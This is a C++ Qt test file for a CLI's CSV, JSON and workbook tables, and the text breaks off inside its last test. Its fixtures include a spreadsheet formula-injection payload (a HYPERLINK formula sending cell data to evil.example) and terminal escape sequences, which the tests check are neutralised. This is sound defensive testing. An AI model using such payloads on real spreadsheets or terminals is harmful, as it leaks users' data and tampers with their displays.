// Tests of the tables of quorval-cli summary, compare and trend: one provider
// name, text no spreadsheet or terminal obeys, the byte-order mark, tables
// written to a file and as workbooks.
#include "CliTest.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMap>
#include <QProcess>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTest>

#include <cmath>

namespace {

// A Python with openpyxl, or empty.
QString openpyxlPython()
{
    // The Python first on the path may be one without the system's packages.
    for (const QString &python : {QStandardPaths::findExecutable(QStringLiteral("python3")),
                                  QStringLiteral("/usr/bin/python3")}) {
        // Skips a candidate that is an empty string, which findExecutable returns when python3 is
        // not on the path, and a fixed path that does not exist on this machine.
        if (python.isEmpty() || !QFileInfo::exists(python))
            continue;
        QProcess process;
        // The check is simply running "import openpyxl": it exits with zero only when that
        // interpreter can load the module, and otherwise the next candidate is tried.
        process.start(python, {QStringLiteral("-c"), QStringLiteral("import openpyxl")});
        // Waits up to 60 seconds; a timeout, a crash or a nonzero exit all count as no openpyxl
        // for this candidate.
        if (process.waitForFinished(60000) && process.exitStatus() == QProcess::NormalExit &&
            process.exitCode() == 0)
            return python;
    }
    // Empty when neither candidate can import openpyxl, and workbooks() then skips instead of
    // failing.
    return QString();
}

// The workbook as openpyxl reads it, as JSON: its properties and, for each
// sheet, its name, frozen panes, filter range, column widths and every cell
// with its value, number format, fill, font colour and weight.
const char WorkbookReader[] = R"(
import json, sys
import openpyxl

def rgb(colour):
    value = getattr(colour, "rgb", None) if colour is not None else None
    return value if isinstance(value, str) else None

book = openpyxl.load_workbook(sys.argv[1])
sheets = []
for sheet in book.worksheets:
    rows = []
    for row in sheet.iter_rows():
        rows.append([{
            "value": cell.value,
            "format": cell.number_format,
            "fill": rgb(cell.fill.fgColor) if cell.fill.fill_type == "solid" else None,
            "font": rgb(cell.font.color),
            "bold": bool(cell.font.b),
        } for cell in row])
    sheets.append({
        "name": sheet.title,
        "freeze": sheet.freeze_panes,
        "filter": sheet.auto_filter.ref,
        "widths": {key: dimension.width for key, dimension in sheet.column_dimensions.items()},
        "rows": rows,
    })
json.dump({"title": book.properties.title, "subject": book.properties.subject,
           "sheets": sheets}, sys.stdout)
)";

// The fields of RFC 4180 CSV, UTF-8.
QList<QStringList> csvRecords(const QByteArray &bytes)
{
    const QString text = QString::fromUtf8(bytes);
    QList<QStringList> records;
    QStringList fields;
    QString field;
    // True between an opening quote and the quote that closes it; commas, CR and LF read in that
    // state are field text, not separators.
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            // Inside quotes, a doubled quote stands for one literal quote: for "a""b" the field
            // becomes a"b, and ++i steps over the second quote.
            if (c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += c;
                ++i;
            } else if (c == u'"') {
                // A lone quote ends quoting; any characters after it and before the next comma are
                // still appended to the same field.
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            // A quote outside quoting opens it even in the middle of a field; the quote itself is
            // never part of the text.
            quoted = true;
        } else if (c == u',') {
            fields.append(field);
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            fields.append(field);
            records.append(fields);
            fields.clear();
            field.clear();
            // Steps over the LF that was checked together with the CR.
            ++i;
        } else {
            field += c;
        }
    }
    return records;
}

// A workbook cell as the CSV writes it: a number in the decimals and sign of
// its number format, text with the apostrophe CSV puts before a formula.
QString asCsvField(const QJsonObject &cell)
{
    const QJsonValue value = cell.value(QLatin1String("value"));
    // A JSON null is an empty cell in openpyxl's reading, and it matches an empty CSV field such
    // as an unanswered item's points.
    if (value.isNull())
        return QString();
    if (value.isString()) {
        const QString text = value.toString();
        // Text beginning with =, +, -, @, tab or CR gains a leading apostrophe, as the CSV writes
        // it; "@SUM(1+1)" becomes "'@SUM(1+1)" and "-2010" becomes "'-2010". The isEmpty test
        // keeps front() off an empty string.
        const bool formula = !text.isEmpty() && QStringLiteral("=+-@\t\r").contains(text.front());
        return formula ? QLatin1Char('\'') + text : text;
    }
    const double number = value.toDouble();
    const QString format = cell.value(QLatin1String("format")).toString();
    // A format beginning with + marks signed changes: only positive numbers gain a plus, so 3
    // gives "+3" while 0 and -1 stay "0" and "-1".
    const bool signedFormat = format.startsWith(QLatin1Char('+'));
    // A format containing 0.00 shows two decimals, so 0.3 is rendered "0.30", the form the trend
    // CSV prints.
    const bool hundredths = format.contains(QLatin1String("0.00"));
    // A fraction in a format with no decimals cannot equal any CSV field; this text makes the
    // comparison fail with a message naming the number and the format.
    if (!hundredths && number != std::floor(number))
        return QStringLiteral("%1 without decimals in %2").arg(number).arg(format);
    const QString text =
        hundredths ? QString::number(number, 'f', 2) : QString::number(qint64(number));
    return signedFormat && number > 0 ? QLatin1Char('+') + text : text;
}

// The fill and the font colour of a points cell, as openpyxl names them.
std::pair<QString, QString> pointsLook(int points)
{
    // The expected fill and font colour of a points cell, as openpyxl's ARGB strings, for points 0
    // to 3; any other value, 4 included, gets the default pair.
    switch (points) {
    case 0:
        return {QStringLiteral("FFE7371A"), QStringLiteral("FFFFFFFF")};
    case 1:
        return {QStringLiteral("FFFF6D06"), QStringLiteral("FFFFFFFF")};
    case 2:
        return {QStringLiteral("FFFFE812"), QStringLiteral("FF000000")};
    case 3:
        return {QStringLiteral("FFFFFF99"), QStringLiteral("FF000000")};
    default:
        return {QStringLiteral("FFFFFFFF"), QStringLiteral("FF000000")};
    }
}

// Spreadsheet column letters for a zero-based index: 0 gives A, 25 gives Z, 26 gives AA.
QString columnLetters(int column) // from 0
{
    QString letters;
    // Bijective base 26 with c counting from one: (c - 1) % 26 picks the last letter and (c - 1) /
    // 26 drops it. For index 27, c = 28 gives B, then c = 1 gives A, so the result is AB.
    for (int c = column + 1; c > 0; c = (c - 1) / 26)
        letters.prepend(QChar(u'A' + (c - 1) % 26));
    return letters;
}

} // namespace

// Each slot with a _data partner runs once per QTest::newRow, and the values it fetches come from
// that row. The scorecards added in initTestCase are used by several of these rows, and all of
// them run the CLI through the base class's run, write, contents and path calls.
class TestCliTables final : public CliTest
{
    Q_OBJECT

private Q_SLOTS:
    // Runs once, before every other slot, so the scorecards it writes exist for all data rows.
    void initTestCase();

    void providerTrimmed_data();
    void providerTrimmed();
    void textSafeInSpreadsheetAndTerminal_data();
    void textSafeInSpreadsheetAndTerminal();
    void byteOrderMark_data();
    void byteOrderMark();
    void tableOutputUsage_data();
    void tableOutputUsage();
    void tableToFile_data();
    void tableToFile();
    void workbooks_data();
    void workbooks();
    void workbookRefusals_data();
    void workbookRefusals();
    // Has no data rows; it needs root to mount a small file system and skips otherwise.
    void workbookInAFullTemporaryFolder();
    void tablesRunOnQtCore_data();
    void tablesRunOnQtCore();
};

void TestCliTables::initTestCase()
{
    // The scratch folder must exist before any scorecard is written into it.
    QVERIFY(m_dir.isValid());
    writeSharedScorecards();
    // Text a spreadsheet would run as a formula, and control characters a
    // terminal would obey: an escape sequence, and 0x9D, a C1 control where
    // Windows-1252 has a gap.
    ScorecardLines formula = ScorecardLines::big();
    // Provider, details and year each begin with a different formula trigger (=, + and @), so the
    // CSV apostrophe guard is checked column by column.
    formula.provider = "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"Click\")";
    formula.details = "+1+2";
    formula.year = "@SUM(1+1)";
    formula.choose(1, 2, 3);
    formula.points[25] = "3";
    // The file name itself begins with =, so the file column of the summary needs the apostrophe
    // as well.
    write(QStringLiteral("=1+1.sc"), formula.bytes());
    ScorecardLines control = ScorecardLines::big();
    control.provider = "Esc\x1b[2Jgone";
    control.details = "osc\x9d"
                      "0;title\x07";
    // A year beginning with a minus is a formula trigger too: the CSV writes '-2010, while the
    // compare workbook's subject keeps -2010 unchanged.
    control.year = "-2010";
    write(QStringLiteral("control.sc"), control.bytes());
}

void TestCliTables::providerTrimmed_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output"); // a part of standard output

    // e3.sc names "  Exampleton ": every table names it as e1.sc does.
    QTest::newRow("summary CSV") << QStringList{"summary", "e3.sc"}
                                 << QByteArray("\r\ne3.sc,BigMunicipality,Exampleton,");
    QTest::newRow("summary JSON") << QStringList{"summary", "--format", "json", "e3.sc"}
                                  << QByteArray("\"provider\": \"Exampleton\",");
    // In compare JSON the trimmed name must appear inside each file's object, at its indentation
    // of eight spaces.
    QTest::newRow("compare JSON") << QStringList{"compare", "--format", "json", "e1.sc", "e3.sc"}
                                  << QByteArray("\"file\": \"e3.sc\",\n        \"provider\": "
                                                "\"Exampleton\",");
}

// One municipality is one name in every table, so a GROUP BY over the
// provider column gives one group; the .sc file keeps its bytes.
void TestCliTables::providerTrimmed()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);

    const Run result = run(arguments);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    // On failure the whole standard output is the message, so the actual spelling can be seen.
    QVERIFY2(result.out.contains(output), result.out.constData());
    // The untrimmed spelling must not appear anywhere in the output, not even in another column.
    QVERIFY(!result.out.contains("  Exampleton "));
}

void TestCliTables::textSafeInSpreadsheetAndTerminal_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output"); // a part of standard output

    // The provider holds quotes and commas, so the field is quoted with its inner quotes doubled,
    // and the apostrophe goes inside the quotes.
    QTest::newRow("summary CSV: file, provider, details and year start with an apostrophe")
        << QStringList{"summary", "=1+1.sc"}
        << QByteArray("\r\n'=1+1.sc,BigMunicipality,\"'=HYPERLINK(\"\"http://evil.example/"
                      "?x=\"\"&A1,\"\"Click\"\")\",'+1+2,'@SUM(1+1),3,");
    // Only the text year gets the apostrophe; the score after it prints with two decimals as 0.30.
    QTest::newRow("trend CSV: the year")
        << QStringList{"trend", "=1+1.sc"} << QByteArray("\r\n'@SUM(1+1),3,0.30,");
    // -1 in the last column has no apostrophe although it starts with a minus: the guard applies
    // only to text, never to numbers.
    QTest::newRow("compare CSV: numbers are never touched")
        << QStringList{"compare", "e2.sc", "e1.sc"}
        << QByteArray("\r\n2,Pressurised Supply to all consumers 100% of time,4,4,3,-1\r\n");
    // JSON text keeps its leading + and =; the expected piece also fixes the key order, details
    // before file.
    QTest::newRow("summary JSON: text as it is")
        << QStringList{"summary", "--format", "json", "=1+1.sc"}
        << QByteArray("\"details\": \"+1+2\",\n        \"file\": \"=1+1.sc\",");
    // Each control character becomes one U+FFFD, the UTF-8 bytes EF BF BD, so ESC, 0x9D and BEL
    // each leave exactly one replacement.
    QTest::newRow("summary CSV: control characters replaced, a year with a minus is text")
        << QStringList{"summary", "control.sc"}
        << QByteArray("\r\ncontrol.sc,BigMunicipality,Esc\xef\xbf\xbd[2Jgone,osc\xef\xbf\xbd"
                      "0;title\xef\xbf\xbd,'-2010,");
    QTest::newRow("summary JSON: control characters escaped")
        << QStringList{"summary", "--format", "json", "control.sc"}
        << QByteArray("\"details\": \"osc\\u009d0;title\\u0007\",");
    QTest::newRow("compare JSON: control characters escaped")
        << QStringList{"compare", "--format", "json", "control.sc", "e1.sc"}
        << QByteArray("\"provider\": \"Esc\\u001b[2Jgone\",");
}

// No spreadsheet runs what a scorecard holds, and no escape sequence from a
// scorecard reaches the terminal raw.
void TestCliTables::textSafeInSpreadsheetAndTerminal()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);

    const Run result = run(arguments);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    QVERIFY2(result.out.contains(output), result.out.constData());
    // Scans the whole output, not only the expected piece: no C0 control except tab, LF and CR may
    // appear anywhere.
    for (int c = 0; c < 0x20; ++c) {
        if (c != '\t' && c != '\n' && c != '\r')
            QVERIFY2(!result.out.contains(char(c)), qPrintable(QString::number(c)));
    }
    // DEL is checked on its own, since it lies outside both ranges scanned here.
    QVERIFY(!result.out.contains('\x7f'));
    // The C1 controls U+0080 to U+009F are encoded in UTF-8 as C2 80 to C2 9F, so searching for
    // those byte pairs finds any that were written out.
    for (int c = 0x80; c < 0xA0; ++c)
        QVERIFY2(!result.out.contains(QByteArray("\xc2") + char(c)),
                 qPrintable(QString::number(c)));
}

void TestCliTables::byteOrderMark_data()
{
    QTest::addColumn<QStringList>("arguments"); // without --bom
    QTest::addColumn<QString>("output");        // the file written, or empty

    // An empty output column means standard output is compared instead of a file.
    QTest::newRow("summary") << QStringList{"summary", "good.sc", "small.sc"} << QString();
    // /dev/null gives an empty list of files, so the CSV is its header alone, and the mark must
    // still come before it.
    QTest::newRow("summary of an empty list, header alone")
        << QStringList{"summary", "--files-from", "/dev/null"} << QString();
    QTest::newRow("summary to a file")
        << QStringList{"summary", "good.sc", "-o", "bom-summary.csv"} << "bom-summary.csv";
    QTest::newRow("compare") << QStringList{"compare", "e1.sc", "e2.sc"} << QString();
    QTest::newRow("compare to a file")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "bom-compare.csv"} << "bom-compare.csv";
    QTest::newRow("trend") << QStringList{"trend", "e1.sc", "e2.sc"} << QString();
    QTest::newRow("trend to a file")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "bom-trend.csv"} << "bom-trend.csv";
}

// --bom puts the byte-order mark before the same CSV, wherever it goes.
void TestCliTables::byteOrderMark()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, output);

    const Run plain = run(arguments);
    // For -o rows the marked run writes the same file again, so the plain bytes are read before
    // that run.
    const QByteArray plainBytes = output.isEmpty() ? plain.out : contents(output);
    QCOMPARE(plain.exitCode, 0);
    // With no mark in the plain bytes, the final comparison shows that --bom adds exactly the
    // three bytes EF BB BF and changes nothing else.
    QVERIFY(!plainBytes.startsWith("\xef\xbb\xbf"));
    // --bom is appended after -o and its file, so an option following the output must still be
    // taken.
    const Run marked = run(arguments + QStringList{"--bom"});
    QCOMPARE(marked.err, QByteArray());
    QCOMPARE(marked.exitCode, 0);
    QCOMPARE(output.isEmpty() ? marked.out : contents(output), "\xef\xbb\xbf" + plainBytes);
}

void TestCliTables::tableOutputUsage_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("firstError");

    // The ending alone decides: .png is refused for summary, although compare and trend rows
    // elsewhere take pictures.
    QTest::newRow("summary: an output of no table kind")
        << QStringList{"summary", "good.sc", "-o", "usage-summary.png"}
        << QByteArray("quorval-cli summary: the output must end in .csv, .json or .xlsx");
    // An explicit --format that disagrees with the output's ending is refused instead of
    // overriding it.
    QTest::newRow("summary: --format against the output's ending")
        << QStringList{"summary", "--format", "json", "good.sc", "-o", "usage-summary.csv"}
        << QByteArray("quorval-cli summary: --format json does not go with the output "
                      "usage-summary.csv; its ending chooses the format");
    QTest::newRow("summary: --format with a workbook")
        << QStringList{"summary", "--format", "csv", "good.sc", "-o", "usage-summary.xlsx"}
        << QByteArray("quorval-cli summary: --format csv does not go with the output "
                      "usage-summary.xlsx; its ending chooses the format");
    // The .json ending alone chooses JSON here, so --stats clashes with it without any --format.
    QTest::newRow("summary: statistics into JSON by its ending")
        << QStringList{"summary", "--stats", "good.sc", "-o", "usage-summary.json"}
        << QByteArray("quorval-cli summary: --stats goes with CSV and workbooks, not JSON");
    QTest::newRow("summary: --bom with JSON")
        << QStringList{"summary", "--bom", "--format", "json", "good.sc"}
        << QByteArray("quorval-cli summary: --bom goes with CSV output only");
    QTest::newRow("summary: --bom with a workbook")
        << QStringList{"summary", "--bom", "good.sc", "-o", "usage-summary.xlsx"}
        << QByteArray("quorval-cli summary: --bom goes with CSV output only");
    // compare refuses any --format with a picture output, a message different from the one summary
    // gives for a mismatched ending.
    QTest::newRow("compare: --format with a picture")
        << QStringList{"compare", "--format", "csv", "e1.sc", "e2.sc", "-o", "usage-compare.png"}
        << QByteArray("quorval-cli compare: --format goes with a table, not with the output "
                      "usage-compare.png");
    QTest::newRow("compare: --bom with a report")
        << QStringList{"compare", "--bom", "e1.sc", "e2.sc", "-o", "usage-compare.pdf"}
        << QByteArray("quorval-cli compare: --bom goes with CSV output only");
    QTest::newRow("trend: --bom with a chart")
        << QStringList{"trend", "--bom", "e1.sc", "-o", "usage-bom-chart.svg"}
        << QByteArray("quorval-cli trend: --bom goes with CSV output only");
    QTest::newRow("trend: --bom with a workbook")
        << QStringList{"trend", "--bom", "e1.sc", "-o", "usage-trend.xlsx"}
        << QByteArray("quorval-cli trend: --bom goes with CSV output only");
}

// Options that contradict each other, or an output, are wrong usage: nothing
// is read or written.
void TestCliTables::tableOutputUsage()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, firstError);

    const Run result = run(arguments);
    // Only the first line of standard error is compared; any lines after it are not checked here.
    QCOMPARE(result.err.split('\n').first(), firstError);
    // Exit code 2 marks wrong usage, distinct from the 1 that refused files and workbooks give
    // below.
    QCOMPARE(result.exitCode, 2);
    QCOMPARE(result.out, QByteArray());
    // indexOf gives -1 for rows without -o, and o > 0 skips those rows; -o never comes first,
    // because the command does.
    const qsizetype o = arguments.indexOf(QStringLiteral("-o"));
    if (o > 0)
        QVERIFY(!QFileInfo::exists(path(arguments.at(o + 1))));
}

void TestCliTables::tableToFile_data()
{
    QTest::addColumn<QStringList>("arguments"); // without -o
    QTest::addColumn<QString>("output");
    QTest::addColumn<int>("exitCode");

    QTest::newRow("summary CSV with statistics")
        << QStringList{"summary", "--stats", "good.sc", "small.sc"} << "to-file.csv" << 0;
    QTest::newRow("summary JSON") << QStringList{"summary", "--format", "json", "good.sc",
                                                 "small.sc"}
                                  << "to-file.json" << 0;
    // bad.sc is refused, so both runs exit with 1 and print the same error, while the table still
    // holds the other files.
    QTest::newRow("summary: a refused file is skipped, as on standard output")
        << QStringList{"summary", "good.sc", "bad.sc", "e1.sc"} << "skipped.csv" << 1;
    // --format json comes after the files here, and both tokens must be removed for the ending to
    // choose the format alone.
    QTest::newRow("compare JSON") << QStringList{"compare", "e1.sc", "e2.sc", "--format", "json"}
                                  << "to-file.json" << 0;
    QTest::newRow("trend CSV") << QStringList{"trend", "e2.sc", "e1.sc"} << "to-file.csv" << 0;
}

// A table written with -o holds what standard output gets without it.
void TestCliTables::tableToFile()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, output);
    QFETCH(int, exitCode);

    const Run printed = run(arguments);
    QStringList toFile = arguments;
    // The output's ending chooses the format.
    toFile.removeAll(QStringLiteral("--format"));
    toFile.removeAll(QStringLiteral("json"));
    const Run written = run(toFile + QStringList{"-o", output});
    QCOMPARE(written.exitCode, exitCode);
    // The errors must match the printed run byte for byte, so writing to a file adds no message of
    // its own.
    QCOMPARE(written.err, printed.err);
    // With -o, standard output stays empty.
    QCOMPARE(written.out, QByteArray());
    // The file must hold exactly the bytes standard output got, JSON included.
    QCOMPARE(contents(output), printed.out);
}

void TestCliTables::workbooks_data()
{
    QTest::addColumn<QStringList>("arguments"); // the CSV to standard output
    QTest::addColumn<QStringList>("sheets");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("subject");

    // The subject counts the six files named; =1+1.sc brings formula text into the cells, and
    // --stats adds the statistics sheet.
    QTest::newRow("summary of both variants: a sheet each, statistics on their own")
        << QStringList{"summary", "--stats", "good.sc", "small.sc",
                       "e1.sc",   "=1+1.sc", "s1.sc",   "e3.sc"}
        << QStringList{"BigMunicipality", "SmallMunicipality", "Statistics"} << "Scorecard summary"
        << "Points, total and category scores of 6 scorecard files";
    QTest::newRow("summary of one variant")
        << QStringList{"summary", "e1.sc", "e2.sc", "stale.sc"} << QStringList{"BigMunicipality"}
        << "Scorecard summary"
        << "Points, total and category scores of 3 scorecard files";
    // With no files the single sheet is named Summary, not after a variant, and holds the header
    // only.
    QTest::newRow("summary of an empty list: the header")
        << QStringList{"summary", "--files-from", "/dev/null"} << QStringList{"Summary"}
        << "Scorecard summary"
        << "Points, total and category scores of 0 scorecard files";
    QTest::newRow("compare: signed changes, empty points of unanswered items")
        << QStringList{"compare", "e1.sc", "e2.sc"} << QStringList{"Comparison"}
        << "Scorecard comparison: Exampleton"
        << "Assessments 2009/10 and 2010/11, item by item";
    // The title and subject come from the control scorecard, so its provider shows U+FFFD there,
    // as in CSV, and its year stays -2010.
    QTest::newRow("compare: control characters kept out of the properties too")
        << QStringList{"compare", "e1.sc", "control.sc"} << QStringList{"Comparison"}
        << "Scorecard comparison: Esc\uFFFD[2Jgone"
        << "Assessments 2009/10 and -2010, item by item";
    QTest::newRow("trend") << QStringList{"trend", "e3.sc", "e2.sc", "e1.sc"}
                           << QStringList{"Trend"} << "Scorecard trend: Exampleton"
                           << "Total and category scores of 3 scorecard files by assessment "
                              "year";
}

// The workbook read back by openpyxl holds every cell of the CSV, numbers as
// numbers in the decimals shown, text as text, in the layout a reader needs.
void TestCliTables::workbooks()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, sheets);
    QFETCH(QString, title);
    QFETCH(QString, subject);

    const QString python = openpyxlPython();
    if (python.isEmpty())
        QSKIP("python3 with openpyxl is not installed");
    const Run csv = run(arguments);
    QCOMPARE(csv.exitCode, 0);
    // One workbook per data row, named after the row's tag, and removed first so a file left from
    // an earlier run cannot pass for a new one.
    const QString book = QStringLiteral("%1.xlsx").arg(QLatin1String(QTest::currentDataTag()));
    QFile::remove(path(book));
    const Run written = run(arguments + QStringList{"-o", book});
    QCOMPARE(written.err, QByteArray());
    QCOMPARE(written.exitCode, 0);
    write(QStringLiteral("read-workbook.py"), WorkbookReader);
    const Run read = runProgram(python, {QStringLiteral("read-workbook.py"), book}, QByteArray());
    // On failure the interpreter's standard error, such as a Python traceback, is the message.
    QVERIFY2(read.exitCode == 0, read.err.constData());
    // A title or subject that openpyxl reads as null becomes an empty string and fails the
    // comparison.
    const QJsonObject workbook = QJsonDocument::fromJson(read.out).object();
    QCOMPARE(workbook.value("title").toString(), title);
    QCOMPARE(workbook.value("subject").toString(), subject);

    // The CSV's rows by the sheet that should hold them: a summary's records
    // on the sheet of their variant, its statistics on a sheet of their own.
    QList<QStringList> records = csvRecords(csv.out);
    // The header is taken off the records; every sheet must repeat it as its first row.
    const QStringList header = records.takeFirst();
    const bool summary = arguments.first() == QLatin1String("summary");
    const QStringList statistics{"count", "min", "median", "max"};
    QMap<QString, QList<QStringList>> expected;
    for (const QStringList &record : records) {
        QString sheet = sheets.first();
        // A statistics row is one whose first field is count, min, median or max and whose third
        // field is empty; any other summary record goes to the sheet named by its second field,
        // the variant.
        if (summary && statistics.contains(record.first()) && record.at(2).isEmpty())
            sheet = QStringLiteral("Statistics");
        else if (summary)
            sheet = record.at(1);
        // Tables other than summary put every record on the one sheet named in the data row.
        expected[sheet].append(record);
    }

    const QJsonArray read_sheets = workbook.value("sheets").toArray();
    QStringList names;
    for (const QJsonValue &sheet : read_sheets)
        names.append(sheet.toObject().value("name").toString());
    // The sheet order must match as well as the names.
    QCOMPARE(names, sheets);
    for (const QJsonValue &value : read_sheets) {
        const QJsonObject sheet = value.toObject();
        const QString name = sheet.value("name").toString();
        const QJsonArray rows = sheet.value("rows").toArray();
        const QList<QStringList> wanted = expected.value(name);
        // The header row plus that sheet's records; a sheet with no records in expected must hold
        // the header alone.
        QCOMPARE(rows.size(), 1 + wanted.size());
        // The header row stays in view: the panes are frozen at A2.
        QCOMPARE(sheet.value("freeze").toString(), QStringLiteral("A2"));
        // The filter spans all columns from the header down to the last row; 9 columns and 4 rows
        // give A1:I4.
        QCOMPARE(
            sheet.value("filter").toString(),
            QStringLiteral("A1:%1%2").arg(columnLetters(int(header.size()) - 1)).arg(rows.size()));
        for (qsizetype r = 0; r < rows.size(); ++r) {
            const QJsonArray cells = rows.at(r).toArray();
            // Every row has as many cells as the header, so trailing empty cells must still be
            // present.
            QCOMPARE(cells.size(), header.size());
            // Row 0 is compared with the header, and row r with the sheet's record r - 1.
            const QStringList &fields = r == 0 ? header : wanted.at(r - 1);
            for (qsizetype c = 0; c < cells.size(); ++c) {
                const QJsonObject cell = cells.at(c).toObject();
                const QString where =
                    QStringLiteral("%1!%2%3").arg(name, columnLetters(int(c))).arg(r + 1);
                // asCsvField renders the cell as the CSV would, so numbers must be stored as
                // numbers in the format shown, and text must be stored without the apostrophe that
                // the CSV adds.
                QVERIFY2(asCsvField(cell) == fields.at(c),
                         qPrintable(QStringLiteral("%1: %2, not %3")
                                        .arg(where, asCsvField(cell), fields.at(c))));
                // Every header cell must be bold.
                if (r == 0)
                    QVERIFY2(cell.value("bold").toBool(), qPrintable(where));
                // Points: an item's column of a summary, both sides of an item
                // compared.
                const bool points = r > 0 && cell.value("value").isDouble() &&
                                    name != QLatin1String("Statistics") &&
                                    ((summary && header.at(c).startsWith(QLatin1String("item"))) ||
                                     (!summary && fields.first().front().isDigit() &&
                                      (header.at(c) == QLatin1String("earlier") ||
                                       header.at(c) == QLatin1String("later"))));
                // toInt gives 0 for a cell that is not a number, but the pair is used only when
                // points is true.
                const auto [fill, font] = pointsLook(cell.value("value").toInt());
                // A points cell must have the solid fill and font colour for its value; every
                // other cell must have no solid fill, and its font colour is not checked.
                QVERIFY2(cell.value("fill").toString() == (points ? fill : QString()) &&
                             (!points || cell.value("font").toString() == font),
                         qPrintable(QStringLiteral("%1: fill %2, font %3")
                                        .arg(where, cell.value("fill").toString(),
                                             cell.value("font").toString())));
            }
        }
        // Wide enough for the longest text of a column, up to a limit.
        const QJsonObject widths = sheet.value("widths").toObject();
        for (qsizetype c = 0; c < header.size(); ++c) {
            // Lengths are counted in QChar units of the CSV text, header included, so a field with
            // the apostrophe guard counts one more character.
            qsizetype longest = header.at(c).size();
            for (const QStringList &fields : wanted)
                longest = std::max(longest, fields.at(c).size());
            const double width = widths.value(columnLetters(int(c))).toDouble();
            // The width must reach the longest length, capped at 60, and never exceed 64: a
            // 40-character column needs 40 to 64, a 100-character one 60 to 64. A column with no
            // width entry reads as 0 and fails.
            QVERIFY2(width >= std::min(double(longest), 60.0) && width <= 64.0,
                     qPrintable(QStringLiteral("%1 column %2: %3 for %4 characters")
                                    .arg(name, columnLetters(int(c)))
                                    .arg(width)
                                    .arg(longest)));
        }
    }
}

void TestCliTables::workbookRefusals_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("existing"); // the output's bytes before, or none
    QTest::addColumn<QByteArray>("errors");

    ScorecardLines longName = ScorecardLines::big();
    // 40000 characters is more than the 32767 that a workbook cell can hold.
    longName.provider = QByteArray(40000, 'p');
    // Written while the data rows are built, so the file exists before workbookRefusals runs its
    // row.
    write(QStringLiteral("long-provider.sc"), longName.bytes());
    // Row 3 counts the header as row 1, so e1.sc fills row 2.
    QTest::newRow("a provider longer than a cell holds")
        << QStringList{"summary", "e1.sc", "long-provider.sc", "-o", "long.xlsx"} << QByteArray()
        << QByteArray("long.xlsx: the provider of row 3 (long-provider.sc) on the sheet "
                      "BigMunicipality has 40000 characters; a workbook cell holds at most "
                      "32767\n");
    // The output file already holds a scorecard's bytes, so the refusal must come from its
    // contents, since the name ends in .xlsx.
    QTest::newRow("over a scorecard named .xlsx")
        << QStringList{"summary", "e1.sc", "-o", "kept.xlsx"} << ScorecardLines::big().bytes()
        << QByteArray("kept.xlsx: it is a scorecard file; an output never replaces one\n");
    // A refused input file stops the whole workbook; the only error is the one naming that file
    // and line.
    QTest::newRow("compare's workbook refused with its files")
        << QStringList{"compare", "e1.sc", "bad.sc", "-o", "refused.xlsx"} << QByteArray()
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
}

// A workbook that cannot be made whole is not written at all.
void TestCliTables::workbookRefusals()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, existing);
    QFETCH(QByteArray, errors);

    // The output is the last argument in every row.
    const QString output = arguments.last();
    // Removed first so a file left from an earlier run cannot stand in for one this row writes.
    QFile::remove(path(output));
    // An empty existing means the output must not exist afterwards; otherwise its old bytes must
    // survive unchanged.
    if (!existing.isEmpty())
        write(output, existing);
    const Run result = run(arguments);
    QCOMPARE(result.err, errors);
    // Exit code 1 for a refusal, not the 2 of wrong usage.
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(result.out, QByteArray());
    if (existing.isEmpty())
        QVERIFY(!QFileInfo::exists(path(output)));
    else
        QCOMPARE(contents(output), existing);
}

// The library makes the workbook in the temporary folder; when that is full
// the command says so in one line of its own, and the old output stays.
void TestCliTables::workbookInAFullTemporaryFolder()
{
    const QString full = path(QStringLiteral("full-tmp"));
    QVERIFY(QDir().mkpath(full));
    // Mounting a 64 KiB tmpfs needs root; any nonzero result skips the test.
    if (QProcess::execute(QStringLiteral("mount"),
                          {QStringLiteral("-t"), QStringLiteral("tmpfs"), QStringLiteral("-o"),
                           QStringLiteral("size=64k"), QStringLiteral("tmpfs"), full}) != 0)
        QSKIP("A small file system cannot be mounted here (needs root).");
    // The guard unmounts on every way out of the test, including a failed QCOMPARE, which returns
    // early.
    const auto unmount =
        qScopeGuard([&full] { QProcess::execute(QStringLiteral("umount"), {full}); });
    QFile filler(full + QStringLiteral("/filler"));
    QVERIFY(filler.open(QIODevice::WriteOnly));
    // Writes blocks of 4096 bytes until a write comes up short or the flush fails, which leaves
    // the small file system with no room for the library.
    while (filler.write(QByteArray(4096, 'f')) == 4096 && filler.flush()) {
    }
    filler.close();

    // The old bytes must still be there after the failed run.
    write(QStringLiteral("kept.xlsx"), "old");
    // TMPDIR is set only for the command the script runs, here the CLI passed to the script as $0.
    const Run result = runScript(QStringLiteral("TMPDIR=full-tmp \"$0\" summary e1.sc e2.sc -o "
                                                "kept.xlsx"));
    // A single line naming the output, the folder as path() gives it, and the error text for a
    // full device.
    QCOMPARE(result.err, "kept.xlsx: the workbook could not be made in the temporary folder " +
                             QFile::encodeName(full) + ": No space left on device\n");
